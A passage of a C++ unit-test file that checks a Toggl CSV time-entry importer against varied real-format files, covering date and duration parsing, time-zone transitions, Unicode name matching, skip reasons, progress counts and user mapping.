// The Toggl CSV import over small real-format files: entries, references, counters, progress, refusals and rollback.
#include <gtest/gtest.h>

#include "exchange/export.hpp"
#include "exchange/import/import.hpp"
#include "exchange/tests/exchange_fixture.hpp"
#include "store/sync_queue.hpp"

namespace th::exchange::testing {
namespace {

using namespace std::string_literals;

// What an import leaves, one line per entry in start order:
// task | description | start | end | billable | client | project | tags | created_by
constexpr std::string_view kEntryLines =
    "SELECT e.task || ' | ' || COALESCE(e.description, '-') || ' | ' || e.start_time || ' | ' || "
    "COALESCE(e.end_time, '-') || ' | ' || e.is_billable || ' | ' || COALESCE(c.name, '-') || ' | ' || "
    "COALESCE(p.name, '-') || ' | ' || COALESCE((SELECT GROUP_CONCAT(name, ', ') FROM (SELECT t.name AS name FROM "
    "time_entry_tags et JOIN tags t ON t.id = et.tag_id WHERE et.time_entry_id = e.id ORDER BY t.name)), '-') || "
    "' | ' || COALESCE(e.created_by, '-') FROM time_entries e LEFT JOIN clients c ON c.id = e.client_ref_id LEFT "
    "JOIN projects p ON p.id = e.project_id WHERE e.user_id = ?1 ORDER BY e.start_time, e.task";

class TogglImportTest : public ExchangeTest {
 protected:
  Answer import(const std::string& user, const fs::path& path, const ImportMapping& mapping = {}) {
    progress_.clear();
    return as_text(import_toggl_csv(*state_, user, path.string(), mapping, [this](const records::ImportProgress& p) {
      progress_.push_back(json::record_text(p));
    }));
  }

  std::vector<std::string> entry_lines(const std::string& user) {
    auto db = state_->db.lock();
    auto lines = store::query_rows(*db, kEntryLines, store::read_text0, user);
    if (!lines) ADD_FAILURE() << lines.error().text();
    return lines.value_or(std::vector<std::string>{});
  }

  std::int64_t count(std::string_view table) {
    auto db = state_->db.lock();
    return store::query_one_integer(*db, "SELECT COUNT(*) FROM " + std::string(table)).value();
  }

  // Rows of every table an import writes to.
  std::vector<std::int64_t> written() {
    return {count("time_entries"), count("time_entry_tags"), count("clients"), count("projects"),
            count("tags"),         count("sync_queue")};
  }

  void SetUp() override {
    ExchangeTest::SetUp();
    // As after a normal start-up, so the queue rows an import writes are seen.
    state_->db.lock()->set_sync_queuing(store::SyncQueuing::on);
  }

  std::vector<std::string> progress_;
  bool queue_was_enabled_ = false;
};

TEST_F(TogglImportTest, ImportsRealFormatFiles) {
  struct Case {
    const char* name;
    const char* zone;
    std::string csv;
    std::string result;
    std::vector<std::string> entries;
  } cases[] = {
      {"an export of the original service: mark, CRLF, text in Description, a repeated row, an empty row",
       "UTC",
       "\xEF\xBB\xBF"
       "User,Email,Client,Project,Task,Description,Billable,Start date,Start time,End date,End time,Duration,Tags,"
       "Amount ()\r\n"
       "Anna Smith,anna@example.com,Acme,Website,,Landing page copy,Yes,2025-03-10,09:00:00,2025-03-10,10:30:00,"
       "01:30:00,\"design, copy\",\r\n"
       "Anna Smith,anna@example.com,Acme,Website,,Landing page copy,Yes,2025-03-10,09:00:00,2025-03-10,10:30:00,"
       "01:30:00,\"design, copy\",\r\n"
       "Anna Smith,anna@example.com,,,,,No,2025-03-10,11:00:00,2025-03-10,11:15:00,00:15:00,,\r\n"
       "Anna Smith,anna@example.com,ACME,Backend,API review,Checked the auth flow,No,2025-03-11,14:00:00,2025-03-11,"
       "15:00:00,01:00:00,Copy,\r\n",
       R"({"imported":2,"skipped":2,"mapped":0,"clients_created":1,"projects_created":2,"tags_created":2,)"
       R"("skip_reasons":[{"reason":"blank_task","rows":1,"lines":[4]},{"reason":"duplicate","rows":1,"lines":[3]}]})",
       {"Landing page copy | - | 2025-03-10T09:00:00+00:00 | 2025-03-10T10:30:00+00:00 | 1 | Acme | Website | copy, "
        "design | case-0",
        "API review | Checked the auth flow | 2025-03-11T14:00:00+00:00 | 2025-03-11T15:00:00+00:00 | 0 | Acme | "
        "Backend | copy | case-0"}},
      {"LF without a mark, reordered, renamed-case and extra columns, no user columns",
       "UTC",
       "Start date,Task,Note,start time ,  client,PROJECT,Description,Tags,End date,End time,Billable,Amount\n"
       "2025-03-12,Planning,ignored,08:15,Globex,,Sprint,,2025-03-12,09:00,yes,12.00\n"
       "2025-03-12,Call,,,,Ops,,,2025-03-12,,  YES  ,\n"
       "2025-03-13,Sync,,10:00,,Ops,,,2025-03-13,10:30,true,\n",
       R"({"imported":3,"skipped":0,"mapped":0,"clients_created":1,"projects_created":1,"tags_created":0})",
       {"Call | - | 2025-03-12T00:00:00+00:00 | 2025-03-12T00:00:00+00:00 | 1 | - | Ops | - | case-1",
        "Planning | Sprint | 2025-03-12T08:15:00+00:00 | 2025-03-12T09:00:00+00:00 | 1 | Globex | - | - | case-1",
        "Sync | - | 2025-03-13T10:00:00+00:00 | 2025-03-13T10:30:00+00:00 | 0 | - | Ops | - | case-1"}},
      {"Cyrillic, quotes and line breaks in cells, tags joined with a comma and a space",
       "Europe/Moscow",
       std::string(kTogglHeader) +
           "\r\n\"Иван\",\"ivan@example.com\",\"ООО «Ромашка»\",\"Сайт\",\"Вёрстка \"\"шапки\"\"\",\"Первая строка\r\n"
           "вторая, с запятой\",\"No\",\"2025-03-13\",\"10:00:00\",\"2025-03-13\",\"12:00:00\",\"02:00:00\",\"срочно, "
           "дизайн\"\r\n",
       R"({"imported":1,"skipped":0,"mapped":0,"clients_created":1,"projects_created":1,"tags_created":2})",
       {"Вёрстка \"шапки\" | Первая строка\r\nвторая, с запятой | 2025-03-13T07:00:00+00:00 | "
        "2025-03-13T09:00:00+00:00 | 0 | ООО «Ромашка» | Сайт | дизайн, срочно | case-2"}},
      {"unreadable starts are skipped; a blank time is midnight, H:MM and one-digit months and days read",
       "UTC",
       "Client,Project,Task,Description,Start date,Start time,Duration\n"
       ",,Blank date,,,09:00,01:00:00\n"
       ",,Fraction,,2025-03-14,09:00:00.5,01:00:00\n"
       ",,Slashes,,14/03/2025,09:00,01:00:00\n"
       ",,No such day,,2025-02-30,09:00,01:00:00\n"
       ",,Hour 24,,2025-03-14,24:00,01:00:00\n"
       ",,Midnight,,2025-03-14,,01:00:00\n"
       ",,Short time,,2025-03-14,7:05,01:00:00\n"
       ",,One-digit date,,2024-3-5,9:05,01:00:00\n"
       ",,Minute of one digit,,2024-03-05,9:5,01:00:00\n",
       R"({"imported":3,"skipped":6,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
       R"("skip_reasons":[{"reason":"unreadable_start","rows":6,"lines":[2,3,4,5,6]}]})",
       {"One-digit date | - | 2024-03-05T09:05:00+00:00 | 2024-03-05T10:05:00+00:00 | 0 | - | - | - | case-3",
        "Midnight | - | 2025-03-14T00:00:00+00:00 | 2025-03-14T01:00:00+00:00 | 0 | - | - | - | case-3",
        "Short time | - | 2025-03-14T07:05:00+00:00 | 2025-03-14T08:05:00+00:00 | 0 | - | - | - | case-3"}},
      {"a start in the gap keeps the row's length, the overlap takes its earlier instant",
       "Europe/Berlin",
       "Client,Project,Task,Description,Start date,Start time,End date,End time\n"
       ",,In the gap,,2025-03-30,02:30:00,2025-03-30,03:30:00\n"
       ",,Ends in the gap,,2025-03-30,01:30:00,2025-03-30,02:30:00\n"
       ",,In the overlap,,2025-10-26,02:30:00,2025-10-26,03:30:00\n"
       ",,After the overlap,,2025-10-26,03:30:00,2025-10-26,04:00:00\n"
       ",,Summer,,2025-07-01,09:00,2025-07-01,17:00\n",
       R"({"imported":5,"skipped":0,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
       R"("repeated_hour_first_pass":1})",
       {"Ends in the gap | - | 2025-03-30T00:30:00+00:00 | 2025-03-30T01:30:00+00:00 | 0 | - | - | - | case-4",
        "In the gap | - | 2025-03-30T00:30:00+00:00 | 2025-03-30T01:30:00+00:00 | 0 | - | - | - | case-4",
        "Summer | - | 2025-07-01T07:00:00+00:00 | 2025-07-01T15:00:00+00:00 | 0 | - | - | - | case-4",
        "In the overlap | - | 2025-10-26T00:30:00+00:00 | 2025-10-26T02:30:00+00:00 | 0 | - | - | - | case-4",
        "After the overlap | - | 2025-10-26T02:30:00+00:00 | 2025-10-26T03:00:00+00:00 | 0 | - | - | - | case-4"}},
      {"a row that gives no past entry with an end is skipped with its reason; more date forms read",
       "UTC",
       "Client,Project,Task,Description,Start date,Start time,End date,End time,Duration\n"
       ",,No end,,2024-03-14,09:00,,,\n"
       ",,Backwards,,2024-03-14,15:00,2024-03-14,14:00,\n"
       ",,Negative,,2024-03-14,15:00,,,-01:00:00\n"
       ",,By duration,,2024-03-14,16:00,2024-03-14,16:05,02:00:00\n"
       ",,Day first,,14.03.2024,09:00,14.3.2024,10:00,\n"
       ",,US date,,03/14/2024,09:00,,,01:00:00\n"
       ",,Twelve hours,,2024-03-14,09:00 PM,,,01:00:00\n"
       ",,ISO,,2024-03-15T08:00:00,,2024-03-15T09:30,,\n"
       ",,ISO with offset,,2024-03-15T08:00:00+03:00,,,,00:30:00\n"
       ",,Cut,,2024-03-15,09:0",
       R"({"imported":4,"skipped":6,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
       R"("skip_reasons":[{"reason":"cut_off","rows":1,"lines":[11]},)"
       R"({"reason":"unreadable_start","rows":2,"lines":[7,8]},{"reason":"unreadable_end","rows":1,"lines":[2]},)"
       R"({"reason":"end_before_start","rows":2,"lines":[3,4]}],"duration_mismatches":1})",
       {"Day first | - | 2024-03-14T09:00:00+00:00 | 2024-03-14T10:00:00+00:00 | 0 | - | - | - | case-5",
        "By duration | - | 2024-03-14T16:00:00+00:00 | 2024-03-14T18:00:00+00:00 | 0 | - | - | - | case-5",
        "ISO with offset | - | 2024-03-15T05:00:00+00:00 | 2024-03-15T05:30:00+00:00 | 0 | - | - | - | case-5",
        "ISO | - | 2024-03-15T08:00:00+00:00 | 2024-03-15T09:30:00+00:00 | 0 | - | - | - | case-5"}},
      {"a line of spaces is a blank row, not a cut-off one",
       "UTC",
       "Client,Project,Task,Description,Start date,Start time,Duration\n"
       ",,Before,,2024-03-14,09:00,00:10:00\n"
       "     \n"
       " , ,\t\n"
       ",,After,,2024-03-14,10:00,00:10:00\n",
       R"({"imported":2,"skipped":2,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
       R"("skip_reasons":[{"reason":"blank_task","rows":2,"lines":[3,4]}]})",
       {"Before | - | 2024-03-14T09:00:00+00:00 | 2024-03-14T09:10:00+00:00 | 0 | - | - | - | case-6",
        "After | - | 2024-03-14T10:00:00+00:00 | 2024-03-14T10:10:00+00:00 | 0 | - | - | - | case-6"}},
      {"a cut-off quoted last line is skipped, not refused; NUL characters are dropped and counted",
       "UTC",
       std::string(kTogglHeader) +
           "\r\n"
           "\"\",\"\",\"\",\"\",\"Ta\0sk\",\"No\0tes\0\",\"No\",\"2024-03-14\",\"09:00:00\",\"\",\"\",\"00:10:00\",\"\"\r\n"s
           "\"\",\"\",\"\",\"\",\"Late\",\"\",\"No\",\"2024-03-15\",\"09:0",
       R"({"imported":1,"skipped":1,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
       R"("skip_reasons":[{"reason":"cut_off","rows":1,"lines":[3]}],"texts_cleaned":2})",
       {"Task | Notes | 2024-03-14T09:00:00+00:00 | 2024-03-14T09:10:00+00:00 | 0 | - | - | - | case-7"}},
  };
  int index = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string user = "case-" + std::to_string(index++);
    add_user(user, c.zone);
    EXPECT_EQ(import(user, file(user + ".csv", c.csv)).value_or("error"), c.result);
    EXPECT_EQ(entry_lines(user), c.entries);
  }
}

// Rows at the edges of what the program holds: far years, long durations, a clock change's gap.
TEST_F(TogglImportTest, FarYearsAndLongDurations) {
  constexpr std::string_view kHeader =
      "Client,Project,Task,Description,Start date,Start time,End date,End time,Duration\n";
  struct Case {
    const char* name;
    const char* zone;
    std::string rows;
    std::string result;
    std::vector<std::string> entries;
  } cases[] = {
      // Years no instant of the reports reaches: skipped with their reason, never wrapped around.
      {"far years",
       "UTC",
       ",,Year one,,0001-01-01,09:00,,,01:00:00\n"
       ",,Last day,,9999-12-31,09:00,,,01:00:00\n"
       ",,Day first,,31.12.9999,09:00,,,01:00:00\n"
       ",,Past nanoseconds,,2263-01-01,09:00,,,01:00:00\n"
       ",,Before 1970,,1969-12-31,23:59:59,,,00:00:01\n"
       ",,From 2100,,2100-01-01,00:00,,,00:01:00\n"
       ",,End far off,,2024-01-01,09:00,2200-01-01,09:00,\n"
       ",,First second,,1970-01-01,00:00,,,00:00:01\n"
       ",,Last minute,,2099-12-31,23:59,2100-01-01,00:00,\n",
       R"({"imported":2,"skipped":7,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
       R"("skip_reasons":[{"reason":"outside_years","rows":7,"lines":[2,3,4,5,6]}]})",
       {"First second | - | 1970-01-01T00:00:00+00:00 | 1970-01-01T00:00:01+00:00 | 0 | - | - | - | case-0",
        "Last minute | - | 2099-12-31T23:59:00+00:00 | 2100-01-01T00:00:00+00:00 | 0 | - | - | - | case-0"}},
      {"a local time before 1970 in UTC",
       "Europe/Berlin",
       ",,Berlin midnight,,1970-01-01,00:30,,,00:10:00\n"
       ",,Berlin morning,,1970-01-01,09:00,,,00:10:00\n",
       R"({"imported":1,"skipped":1,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
       R"("skip_reasons":[{"reason":"outside_years","rows":1,"lines":[2]}]})",
       {"Berlin morning | - | 1970-01-01T08:00:00+00:00 | 1970-01-01T08:10:00+00:00 | 0 | - | - | - | case-1"}},
      // Durations beyond what the years hold are named as such; long ones and
      // ones that contradict the End come in and are counted.
      {"durations",
       "UTC",
       ",,Overflowing,,2024-01-01,09:00,,,2562047:00:00\n"
       ",,Widest,,2024-01-01,10:00,,,9999999:59:59\n"
       ",,Fifty-seven years,,2024-01-01,11:00,,,500000:00:00\n"
       ",,A day and an hour,,2024-01-02,09:00,2024-01-03,10:00,25:00:00\n"
       ",,Duration wins,,2024-01-04,09:00,2024-01-04,09:30,01:00:00\n"
       ",,A second apart,,2024-01-05,09:00:00,2024-01-05,09:30:00,00:29:59\n",
       R"({"imported":4,"skipped":2,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
       R"("skip_reasons":[{"reason":"duration_too_long","rows":2,"lines":[2,3]}],"long_entries":2,)"
       R"("duration_mismatches":1})",
       {"Fifty-seven years | - | 2024-01-01T11:00:00+00:00 | 2081-01-14T19:00:00+00:00 | 0 | - | - | - | case-2",
        "A day and an hour | - | 2024-01-02T09:00:00+00:00 | 2024-01-03T10:00:00+00:00 | 0 | - | - | - | case-2",
        "Duration wins | - | 2024-01-04T09:00:00+00:00 | 2024-01-04T10:00:00+00:00 | 0 | - | - | - | case-2",
        "A second apart | - | 2024-01-05T09:00:00+00:00 | 2024-01-05T09:29:59+00:00 | 0 | - | - | - | case-2"}},
      {"a start the spring change skips keeps the length its cells show",
       "America/New_York",
       ",,Into the gap,,2026-03-08,02:30,2026-03-08,04:00,\n"
       ",,Inside the gap,,2026-03-08,02:10,2026-03-08,02:50,\n",
       R"({"imported":2,"skipped":0,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0})",
       {"Into the gap | - | 2026-03-08T06:30:00+00:00 | 2026-03-08T08:00:00+00:00 | 0 | - | - | - | case-3",
        "Inside the gap | - | 2026-03-08T07:10:00+00:00 | 2026-03-08T07:50:00+00:00 | 0 | - | - | - | case-3"}},
      // 02:58:20 to 03:01:48 shows three and a half minutes: the start read
      // as 03:58:20 would put the End before it.
      {"a start in the gap and an end just past it keep the length the cells show",
       "Europe/Berlin",
       ",,Out of the gap,,2021-03-28,02:58:20,2021-03-28,03:01:48,\n"
       ",,Gap to noon,,2021-03-28,02:15,2021-03-28,12:00,\n",
       R"({"imported":2,"skipped":0,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0})",
       {"Gap to noon | - | 2021-03-28T00:15:00+00:00 | 2021-03-28T10:00:00+00:00 | 0 | - | - | - | case-4",
        "Out of the gap | - | 2021-03-28T00:58:20+00:00 | 2021-03-28T01:01:48+00:00 | 0 | - | - | - | case-4"}},
  };
  int index = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string user = "case-" + std::to_string(index++);
    add_user(user, c.zone);
    EXPECT_EQ(import(user, file(user + ".csv", std::string(kHeader) + c.rows)), c.result);
    EXPECT_EQ(entry_lines(user), c.entries);
  }
}

// Durations in the forms exports write: H:MM:SS, "47:06 min" under an hour,
// decimal hours. A rounded decimal Duration gives way to an End within its
// rounding; a Duration that does not read is named with its lines; a row of no
// length whose End lies before its Start is skipped.
TEST_F(TogglImportTest, DurationCellsInTheFormsExportsWrite) {
  constexpr std::string_view kHeader =
      "Client,Project,Task,Description,Start date,Start time,End date,End time,Duration\n";
  struct Case {
    const char* name;
    const char* zone;
    std::string rows;
    std::string result;
    std::vector<std::string> entries;
  } cases[] = {
      {"each form decides the end where the file gives none",
       "UTC",
       ",,Short form,,2024-02-01,09:00,,,47:06 min\n"
       ",,Short form unspaced,,2024-02-01,10:00,,,5:30MIN\n"
       ",,Decimal point,,2024-02-01,11:00,,,1.5\n"
       ",,Decimal comma,,2024-02-01,13:00,,,\"0,75\"\n"
       ",,Hours minutes seconds,,2024-02-01,14:00,,,2:03:04\n"
       ",,Fine decimals,,2024-02-01,17:00,,,0.0125\n",
       R"({"imported":6,"skipped":0,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0})",
       {"Short form | - | 2024-02-01T09:00:00+00:00 | 2024-02-01T09:47:06+00:00 | 0 | - | - | - | case-0",
        "Short form unspaced | - | 2024-02-01T10:00:00+00:00 | 2024-02-01T10:05:30+00:00 | 0 | - | - | - | case-0",
        "Decimal point | - | 2024-02-01T11:00:00+00:00 | 2024-02-01T12:30:00+00:00 | 0 | - | - | - | case-0",
        "Decimal comma | - | 2024-02-01T13:00:00+00:00 | 2024-02-01T13:45:00+00:00 | 0 | - | - | - | case-0",
        "Hours minutes seconds | - | 2024-02-01T14:00:00+00:00 | 2024-02-01T16:03:04+00:00 | 0 | - | - | - | case-0",
        "Fine decimals | - | 2024-02-01T17:00:00+00:00 | 2024-02-01T17:00:45+00:00 | 0 | - | - | - | case-0"}},
      {"decimal hours are rounded: an End within the rounding is the end",
       "UTC",
       ",,Rounded,,2024-02-02,09:00,2024-02-02,09:47:06,0.79\n"
       ",,Far off,,2024-02-02,10:00,2024-02-02,10:20,0.79\n",
       R"({"imported":2,"skipped":0,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
       R"("duration_mismatches":1})",
       {"Rounded | - | 2024-02-02T09:00:00+00:00 | 2024-02-02T09:47:06+00:00 | 0 | - | - | - | case-1",
        "Far off | - | 2024-02-02T10:00:00+00:00 | 2024-02-02T10:47:24+00:00 | 0 | - | - | - | case-1"}},
      // 02:30 to 03:10 on the day the clocks go back: 40 minutes places the
      // start in the second pass of the repeated hour.
      {"the short form settles a start in a repeated hour",
       "Europe/Berlin",
       ",,Second pass,,2026-10-25,02:30,2026-10-25,03:10,40:00 min\n"
       ",,First pass,,2026-10-25,02:30,2026-10-25,03:10,1.6667\n",
       R"({"imported":2,"skipped":0,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0})",
       {"First pass | - | 2026-10-25T00:30:00+00:00 | 2026-10-25T02:10:00+00:00 | 0 | - | - | - | case-2",
        "Second pass | - | 2026-10-25T01:30:00+00:00 | 2026-10-25T02:10:00+00:00 | 0 | - | - | - | case-2"}},
      {"a Duration that does not read is named; one of no length ending before its start is skipped",
       "UTC",
       ",,Unread with End,,2024-02-03,09:00,2024-02-03,09:30,1h30\n"
       ",,A bare number,,2024-02-03,10:00,2024-02-03,10:45,90\n"
       ",,Unread without End,,2024-02-03,11:00,,,abc\n"
       ",,Zero but backwards,,2024-02-03,12:00,2024-02-03,11:00,00:00:00\n"
       ",,Zero and level,,2024-02-03,13:00,2024-02-03,13:00,0:00:00\n"
       ",,Short zero backwards,,2024-02-03,14:00,2024-02-03,13:59:59,00:00 min\n",
       R"({"imported":3,"skipped":3,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
       R"("skip_reasons":[{"reason":"unreadable_duration","rows":1,"lines":[4]},{"reason":"end_before_start",)"
       R"("rows":2,"lines":[5,7]}],"unreadable_durations":{"rows":2,"lines":[2,3]}})",
       {"Unread with End | - | 2024-02-03T09:00:00+00:00 | 2024-02-03T09:30:00+00:00 | 0 | - | - | - | case-3",
        "A bare number | - | 2024-02-03T10:00:00+00:00 | 2024-02-03T10:45:00+00:00 | 0 | - | - | - | case-3",
        "Zero and level | - | 2024-02-03T13:00:00+00:00 | 2024-02-03T13:00:00+00:00 | 0 | - | - | - | case-3"}},
  };
  int index = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string user = "case-" + std::to_string(index++);
    add_user(user, c.zone);
    EXPECT_EQ(import(user, file(user + ".csv", std::string(kHeader) + c.rows)), c.result);
    EXPECT_EQ(entry_lines(user), c.entries);
  }
}

// Names that only invisible format characters tell apart are one name: a
// trailing zero-width space or a soft hyphen finds the client, project and
// tag there are, and makes no second one within the file either.
TEST_F(TogglImportTest, InvisibleCharactersMakeNoSecondName) {
  add_client("c-acme", "Acme");
  add_project("p-site", "Site");
  sql("UPDATE projects SET client_id = 'c-acme' WHERE id = 'p-site'");
  add_tag("t-urgent", "urgent");
  const fs::path csv = file("invisible.csv",
                            "Client,Project,Task,Description,Start date,Start time,Tags,Duration\n"
                            "Acme\u200B,Site\u00AD,One,,2025-03-10,09:00,urgent\u2060,00:30:00\n"
                            "Ac\u00ADme,\uFEFFSite,Two,,2025-03-10,10:00,\"Ur\u00ADgent, new\",00:30:00\n"
                            "Globex,,Three,,2025-03-10,11:00,new\u200B,00:30:00\n"
                            "Globex\u200B,,Four,,2025-03-10,12:00,,00:30:00\n");
  EXPECT_EQ(import(kUser, csv).value_or("error"),
            R"({"imported":4,"skipped":0,"mapped":0,"clients_created":1,"projects_created":0,"tags_created":1})");
  EXPECT_EQ(entry_lines(kUser),
            (std::vector<std::string>{
                "One | - | 2025-03-10T09:00:00+00:00 | 2025-03-10T09:30:00+00:00 | 0 | Acme | Site | urgent | user-a",
                "Two | - | 2025-03-10T10:00:00+00:00 | 2025-03-10T10:30:00+00:00 | 0 | Acme | Site | new, urgent | "
                "user-a",
                "Three | - | 2025-03-10T11:00:00+00:00 | 2025-03-10T11:30:00+00:00 | 0 | Globex | - | new | user-a",
                "Four | - | 2025-03-10T12:00:00+00:00 | 2025-03-10T12:30:00+00:00 | 0 | Globex | - | - | user-a",
            }));
}

TEST_F(TogglImportTest, FindsOrCreatesEachReferenceOnce) {
  add_client("c-acme", "acme");
  add_client("c-arger", "ärger");
  const fs::path csv = file("refs.csv",
                            "Client,Project,Task,Description,Start date,Start time,Tags,Duration\n"
                            "Acme,Site,One,,2025-03-10,09:00,\"a, ,b,,A\",00:30:00\n"
                            "ACME,Site,Two,,2025-03-10,10:00,B,00:30:00\n"
                            "Ärger,Site,Three,,2025-03-10,11:00,,00:30:00\n"
                            "ÄRGER,site,Four,,2025-03-10,12:00,,00:30:00\n"
                            ",Site,Five,,2025-03-10,13:00,,00:30:00\n");
  // The store finds "acme" (ASCII letters fold) but not "ärger" for "Ärger";
  // within the import the Unicode-folded cache makes "ÄRGER" the same client.
  EXPECT_EQ(import(kUser, csv),
            R"({"imported":5,"skipped":0,"mapped":0,"clients_created":1,"projects_created":3,"tags_created":2})");
  EXPECT_EQ(entry_lines(kUser),
            (std::vector<std::string>{
                "One | - | 2025-03-10T09:00:00+00:00 | 2025-03-10T09:30:00+00:00 | 0 | acme | Site | a, b | user-a",
                "Two | - | 2025-03-10T10:00:00+00:00 | 2025-03-10T10:30:00+00:00 | 0 | acme | Site | b | user-a",
                "Three | - | 2025-03-10T11:00:00+00:00 | 2025-03-10T11:30:00+00:00 | 0 | Ärger | Site | - | user-a",
                "Four | - | 2025-03-10T12:00:00+00:00 | 2025-03-10T12:30:00+00:00 | 0 | Ärger | Site | - | user-a",
                "Five | - | 2025-03-10T13:00:00+00:00 | 2025-03-10T13:30:00+00:00 | 0 | - | Site | - | user-a",
            }));
}

// Names that look alike are one: compared, and stored, in NFC; a text of
// invisible format characters only is blank.
TEST_F(TogglImportTest, LookAlikeNamesAreOne) {
  const std::string nfc_cafe = "Caf\u00E9", nfd_cafe = "Cafe\u0301";
  const std::string nfc_arger = "\u00C4rger", nfd_arger = "A\u0308rger";
  const fs::path csv =
      file("alike.csv", "Client,Project,Task,Description,Start date,Start time,Tags,Duration\n" + nfc_cafe + ",Site," +
                            nfd_cafe + " run,,2025-03-10,09:00," + nfc_arger + ",00:30:00\n" + nfd_cafe + ",Site," +
                            nfc_cafe + " run,,2025-03-10,10:00,\"" + nfd_arger + ", " + nfc_arger +
                            "\",00:30:00\n"
                            "\u200B,\u2060,\u200B,Only the description shows,2025-03-10,11:00,"
                            "\u200B,00:30:00\n"
                            ",,\u200B\uFEFF,\u00AD,2025-03-10,12:00,,00:30:00\n");
  EXPECT_EQ(import(kUser, csv).value_or("error"),
            R"({"imported":3,"skipped":1,"mapped":0,"clients_created":1,"projects_created":1,"tags_created":1,)"
            R"("skip_reasons":[{"reason":"blank_task","rows":1,"lines":[5]}]})");
  EXPECT_EQ(entry_lines(kUser),
            (std::vector<std::string>{
                nfc_cafe + " run | - | 2025-03-10T09:00:00+00:00 | 2025-03-10T09:30:00+00:00 | 0 | " + nfc_cafe +
                    " | Site | " + nfc_arger + " | user-a",
                nfc_cafe + " run | - | 2025-03-10T10:00:00+00:00 | 2025-03-10T10:30:00+00:00 | 0 | " + nfc_cafe +
                    " | Site | " + nfc_arger + " | user-a",
                "Only the description shows | - | 2025-03-10T11:00:00+00:00 | 2025-03-10T11:30:00+00:00 | 0 | - | - "
                "| - | user-a",
            }));
  // The NFD spelling of a task already imported is a duplicate.
  EXPECT_EQ(import(kUser, file("again.csv", "Client,Project,Task,Description,Start date,Start time,Duration\n,," +
                                                nfd_cafe + " run,,2025-03-10,09:00,00:30:00\n"))
                .value_or("error"),
            R"({"imported":0,"skipped":1,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
            R"("skip_reasons":[{"reason":"duplicate","rows":1,"lines":[2]}]})");
}

TEST_F(TogglImportTest, ProgressComesFirstEveryFiftyRowsAndLast) {
  std::string csv = "Client,Project,Task,Description,Start date,Start time,Duration\n";
  for (int i = 0; i < 120; ++i) {
    // Every tenth row has no start and is skipped.
    const std::string day = std::to_string(10 + i / 24);
    const std::string hour = (i % 24 < 10 ? "0" : "") + std::to_string(i % 24);
    csv += ",,Row " + std::to_string(i) + ",," + (i % 10 == 9 ? "" : "2025-03-" + day) + "," + hour + ":00,00:10:00\n";
  }
  EXPECT_EQ(import(kUser, file("rows.csv", csv)),
            R"({"imported":108,"skipped":12,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
            R"("skip_reasons":[{"reason":"unreadable_start","rows":12,"lines":[11,21,31,41,51]}]})");
  EXPECT_EQ(progress_, (std::vector<std::string>{
                           R"({"processed":0,"total":120,"imported":0,"skipped":0})",
                           R"({"processed":50,"total":120,"imported":45,"skipped":5})",
                           R"({"processed":100,"total":120,"imported":90,"skipped":10})",
                           R"({"processed":120,"total":120,"imported":108,"skipped":12})",
                       }));
  // Imported again, every row is a duplicate or unreadable.
  EXPECT_EQ(import(kUser, dir_ / "rows.csv"),
            R"({"imported":0,"skipped":120,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
            R"("skip_reasons":[{"reason":"unreadable_start","rows":12,"lines":[11,21,31,41,51]},)"
            R"({"reason":"duplicate","rows":108,"lines":[2,3,4,5,6]}]})");

  const fs::path header_only = file("header.csv", "Client,Project,Task,Description,Start date,Start time\r\n");
  EXPECT_EQ(import(kUser, header_only),
            R"({"imported":0,"skipped":0,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0})");
  EXPECT_EQ(progress_, (std::vector<std::string>(2, R"({"processed":0,"total":0,"imported":0,"skipped":0})")));
}

TEST_F(TogglImportTest, MapsPeopleToTheUserAndTheWorkspaceMembers) {
  team_workspace("team", {{.user_id = "member-1", .role = "member", .status = "active"},
                          {.user_id = "watcher", .role = "observer", .status = "active"},
                          {.user_id = "gone", .role = "member", .status = "removed"}});
  const fs::path csv = file("team.csv", std::string(kTogglHeader) +
                                            "\n"
                                            "Anna,ANNA@example.com ,,,Mine,,No,2025-03-10,09:00,,,00:30:00,\n"
                                            "Bob,,,,His,,No,2025-03-10,10:00,,,00:30:00,\n"
                                            " bob ,,,,Also his,,No,2025-03-10,11:00,,,00:30:00,\n"
                                            "Carol,carol@example.com,,,Dropped,,No,2025-03-10,12:00,,,00:30:00,\n"
                                            "Dave,,,,Unmapped,,No,2025-03-10,13:00,,,00:30:00,\n"
                                            "Eve,,,,Watched,,No,2025-03-10,14:00,,,00:30:00,\n");
  const ImportMapping mapping = {{"anna@example.com", std::string(kUser)},
                                 {"bob", "member-1"},
                                 {"carol@example.com", "__skip__"},
                                 {"dave", ""},
                                 {"eve", "watcher"}};
  EXPECT_EQ(import(kUser, csv, mapping),
            R"({"imported":5,"skipped":1,"mapped":4,"clients_created":0,"projects_created":0,"tags_created":0,)"
            R"("skip_reasons":[{"reason":"mapped_to_skip","rows":1,"lines":[5]}]})");
  EXPECT_EQ(entry_lines(kUser),
            (std::vector<std::string>{
                "Mine | - | 2025-03-10T09:00:00+00:00 | 2025-03-10T09:30:00+00:00 | 0 | - | - | - | user-a",
                "His | - | 2025-03-10T10:00:00+00:00 | 2025-03-10T10:30:00+00:00 | 0 | - | - | - | member-1",
                "Also his | - | 2025-03-10T11:00:00+00:00 | 2025-03-10T11:30:00+00:00 | 0 | - | - | - | member-1",
